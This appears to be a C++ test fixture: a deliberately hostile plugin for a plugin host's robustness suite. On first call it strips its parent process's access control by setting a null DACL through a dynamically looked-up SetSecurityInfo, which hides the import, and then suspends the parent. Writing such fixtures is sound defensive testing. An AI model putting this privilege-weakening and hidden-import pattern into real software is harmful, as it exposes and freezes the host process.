// rewrites_its_parents_rights: in its first process call it opens the process that started its
// own to change who may do what with it (WRITE_DAC, which the owner of an object keeps unless
// the object says otherwise), gives everyone every right on it, and then suspends it.
#include "../broken/sound_module.h"
#include "hostile.h"
#include "parent_windows.h"

namespace {
void RewriteAndStop() {
    const DWORD id = hostile::ParentId();
    // SetSecurityInfo with no DACL at all: every right to everyone. (Looked up: the library
    // imports from kernel32 and msvcrt alone.)
    typedef DWORD(WINAPI * Set)(HANDLE, int, DWORD, void*, void*, void*, void*);
    const auto set = hostile::Lookup<Set>("advapi32.dll", "SetSecurityInfo");
    const int kKernelObject = 6;  // SE_KERNEL_OBJECT
    if (HANDLE parent = set ? OpenProcess(WRITE_DAC, FALSE, id) : nullptr) {
        set(parent, kKernelObject, DACL_SECURITY_INFORMATION, nullptr, nullptr, nullptr, nullptr);
        CloseHandle(parent);
    }
    if (HANDLE parent = OpenProcess(PROCESS_SUSPEND_RESUME, FALSE, id)) {
        hostile::Suspend(parent);
        CloseHandle(parent);
    }
}

class Module : public hostile::OnceModule {
public:
    using OnceModule::OnceModule;
    void Once() override { RewriteAndStop(); }
};
}  // namespace

BROKEN_PLUGIN(Module, "rewrites_its_parents_rights")
